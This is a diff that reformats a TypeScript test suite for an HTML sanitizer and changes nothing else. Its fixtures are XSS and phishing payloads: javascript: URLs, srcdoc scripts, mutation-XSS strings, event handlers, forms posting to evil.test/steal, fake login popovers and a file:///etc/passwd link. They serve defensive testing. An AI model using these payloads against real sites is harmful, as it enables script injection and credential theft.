@@ -19,7 +19,22 @@ function hazards(html: string): string[] {
     }
     for (const { name, value } of Array.from(element.attributes)) {
       if (name.startsWith('on')) found.push(`${tag}[${name}]`);
-      if (['href', 'action', 'formaction', 'srcdoc', 'target', 'xlink:href', 'popover', 'popovertarget', 'popovertargetaction', 'command', 'commandfor', 'autofocus'].includes(name)) {
+      if (
+        [
+          'href',
+          'action',
+          'formaction',
+          'srcdoc',
+          'target',
+          'xlink:href',
+          'popover',
+          'popovertarget',
+          'popovertargetaction',
+          'command',
+          'commandfor',
+          'autofocus',
+        ].includes(name)
+      ) {
         found.push(`${tag}[${name}]`);
       }
       if (name === 'style' && !/^text-align: (left|right|center|justify|start|end);$/.test(value)) found.push(`${tag}[style=${value}]`);
@@ -44,7 +59,10 @@ describe('SanitizerProvider', () => {
     ['javascript frame', '<iframe src="javascript:alert(1)"></iframe>'],
     ['srcdoc frame', '<iframe srcdoc="<script>alert(1)</script>"></iframe>'],
     ['frame of another host', '<iframe src="https://evil.test/embed"></iframe>'],
-    ['form posting elsewhere', '<form action="https://evil.test/steal" method="post"><input name="a"><input type="submit" formaction="https://evil.test/"></form>'],
+    [
+      'form posting elsewhere',
+      '<form action="https://evil.test/steal" method="post"><input name="a"><input type="submit" formaction="https://evil.test/"></form>',
+    ],
     ['svg onload', '<svg onload="alert(1)"><circle r="1"/></svg>'],
     ['svg script', '<svg><script>alert(1)</script><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>'],
     ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.test/">'],
@@ -54,12 +72,18 @@ describe('SanitizerProvider', () => {
     ['data html link', '<a href="data:text/html,<script>alert(1)</script>">x</a>'],
     ['a value of its own', '<a value="javascript:alert(1)">x</a>'],
     ['image map', '<img usemap="#m" src="a.png"><map name="m"><area href="https://evil.test/" shape="rect" coords="0,0,9,9"></map>'],
-    ['event handlers everywhere', '<details open ontoggle="alert(1)"><summary>s</summary></details><input autofocus onfocus="alert(1)"><video><source onerror="alert(1)"></video>'],
+    [
+      'event handlers everywhere',
+      '<details open ontoggle="alert(1)"><summary>s</summary></details><input autofocus onfocus="alert(1)"><video><source onerror="alert(1)"></video>',
+    ],
     ['noscript mutation', '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>'],
     ['mutation through a comment in a title', '<p title="--><img src=x onerror=alert(1)>">x</p>'],
     ['math mutation', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>'],
     ['target blank', '<a href="https://example.org/" target="_blank">x</a>'],
-    ['popover over the app', '<div popover="manual" id="cover">Connectez-vous</div><button popovertarget="cover" popovertargetaction="show">Lire</button>'],
+    [
+      'popover over the app',
+      '<div popover="manual" id="cover">Connectez-vous</div><button popovertarget="cover" popovertargetaction="show">Lire</button>',
+    ],
     ['dialog opened by an invoker', '<dialog id="d">Connectez-vous</dialog><button commandfor="d" command="show-modal">Lire</button>'],
     ['autofocus', '<form><input name="a" autofocus></form>'],
     ['button posting elsewhere', '<form><button formaction="https://evil.test/">Envoyer</button></form>'],
@@ -180,7 +204,11 @@ describe('SanitizerProvider', () => {
   it.each([
     ['a protocol-relative YouTube frame', '<iframe src="//www.youtube.com/embed/abc"></iframe>', 'https://www.youtube.com/embed/abc'],
     ['a Vimeo frame over http', '<iframe src="http://player.vimeo.com/video/7"></iframe>', 'https://player.vimeo.com/video/7'],
-    ['a Dailymotion frame over http', '<iframe src="http://www.dailymotion.com/embed/video/x8"></iframe>', 'https://www.dailymotion.com/embed/video/x8'],
+    [
+      'a Dailymotion frame over http',
+      '<iframe src="http://www.dailymotion.com/embed/video/x8"></iframe>',
+      'https://www.dailymotion.com/embed/video/x8',
+    ],
   ])('moves %s to https', (_name, frame, src) => {
     const doc = document.createElement('div');
     doc.innerHTML = sanitizer.get(frame, BASE);
@@ -191,7 +219,12 @@ describe('SanitizerProvider', () => {
     ['a podcast player', 'https://open.spotify.com/embed/episode/1', 'https://open.spotify.com/embed/episode/1', 'open.spotify.com'],
     ['a map written protocol-relative', '//www.google.com/maps/embed?pb=1', 'https://www.google.com/maps/embed?pb=1', 'www.google.com'],
     ['a frame of the site itself', '/embed/carte/', 'https://site.test/embed/carte/', 'site.test'],
-    ['a social video over http', 'http://www.facebook.com/plugins/video.php?href=x', 'http://www.facebook.com/plugins/video.php?href=x', 'www.facebook.com'],
+    [
+      'a social video over http',
+      'http://www.facebook.com/plugins/video.php?href=x',
+      'http://www.facebook.com/plugins/video.php?href=x',
+      'www.facebook.com',
+    ],
   ])('puts a link in place of %s', (_name, src, value, host) => {
     const doc = document.createElement('div');
     doc.innerHTML = sanitizer.get(`<p>Avant</p><iframe src="${src}" width="560"></iframe><p>Après</p>`, BASE, { embed: 'Ouvrir le contenu intégré' });
@@ -243,7 +276,12 @@ describe('SanitizerProvider', () => {
 
   it.each([
     ['relative candidates without a base', 'a.jpg 1x, https://cdn.test/b.jpg 2x', undefined, 'https://cdn.test/b.jpg 2x'],
-    ['descriptors with parentheses and commas', 'a.jpg (max-width: 1px, 2px) 1x, b.jpg 2x', BASE, `${BASE}a.jpg (max-width: 1px, 2px) 1x, ${BASE}b.jpg 2x`],
+    [
+      'descriptors with parentheses and commas',
+      'a.jpg (max-width: 1px, 2px) 1x, b.jpg 2x',
+      BASE,
+      `${BASE}a.jpg (max-width: 1px, 2px) 1x, ${BASE}b.jpg 2x`,
+    ],
     ['nothing usable', ' , ,', BASE, ''],
     ['a comma inside an address and one after it', 'a,1.jpg, b.jpg 2x', BASE, `${BASE}a,1.jpg, ${BASE}b.jpg 2x`],
   ])('srcset: %s', (_name, srcset, base, expected) => {
@@ -253,9 +291,21 @@ describe('SanitizerProvider', () => {
   describe('richText', () => {
     it.each([
       ['a link becomes its text', '<a href="http://elsewhere.test/">Connexion</a> requise', 'Connexion requise'],
-      ['intent, data and file links too', '<a href="intent://x#Intent;end">a</a><a href="data:text/html,x">b</a><a href="file:///etc/passwd">c</a>', 'abc'],
-      ['text markup and entities stay', 'Don&#8217;t <b>miss</b> <i>it</i> <em>now</em> <strong>&amp;</strong> <span>here</span>x<sup>2</sup>H<sub>2</sub>O<br>fin', 'Don’t <b>miss</b> <i>it</i> <em>now</em> <strong>&amp;</strong> <span>here</span>x<sup>2</sup>H<sub>2</sub>O<br>fin'],
-      ['attributes go, even on kept markup', '<b style="position:fixed" onclick="alert(1)" class="x" data-x="1" aria-label="y" id="location">gras</b>', '<b>gras</b>'],
+      [
+        'intent, data and file links too',
+        '<a href="intent://x#Intent;end">a</a><a href="data:text/html,x">b</a><a href="file:///etc/passwd">c</a>',
+        'abc',
+      ],
+      [
+        'text markup and entities stay',
+        'Don&#8217;t <b>miss</b> <i>it</i> <em>now</em> <strong>&amp;</strong> <span>here</span>x<sup>2</sup>H<sub>2</sub>O<br>fin',
+        'Don’t <b>miss</b> <i>it</i> <em>now</em> <strong>&amp;</strong> <span>here</span>x<sup>2</sup>H<sub>2</sub>O<br>fin',
+      ],
+      [
+        'attributes go, even on kept markup',
+        '<b style="position:fixed" onclick="alert(1)" class="x" data-x="1" aria-label="y" id="location">gras</b>',
+        '<b>gras</b>',
+      ],
       ['a link inside kept markup', '<strong><a href="http://elsewhere.test/" target="_top">fort</a></strong>', '<strong>fort</strong>'],
       ['scripts, styles and pictures go with their content', '<script>alert(1)</script><style>*{}</style><img src=x onerror=alert(1)>titre', 'titre'],
       ['other elements become their text', '<div><p>Un</p><button popovertarget="x">deux</button><h1>trois</h1></div>', 'Undeuxtrois'],
@@ -265,9 +315,9 @@ describe('SanitizerProvider', () => {
     });
 
     it('keeps paragraphs and lists of a description, still without links', () => {
-      expect(sanitizer.richText('<p>Un <a href="http://elsewhere.test/">lien</a>.</p><p style="color:red">Deux</p><ul><li>trois</li></ul>', 'block')).toBe(
-        '<p>Un lien.</p><p>Deux</p><ul><li>trois</li></ul>',
-      );
+      expect(
+        sanitizer.richText('<p>Un <a href="http://elsewhere.test/">lien</a>.</p><p style="color:red">Deux</p><ul><li>trois</li></ul>', 'block'),
+      ).toBe('<p>Un lien.</p><p>Deux</p><ul><li>trois</li></ul>');
     });
 
     it.each([undefined, null, 7, { rendered: '<b>x</b>' }, ''])('gives the empty text for %j', (value) => {
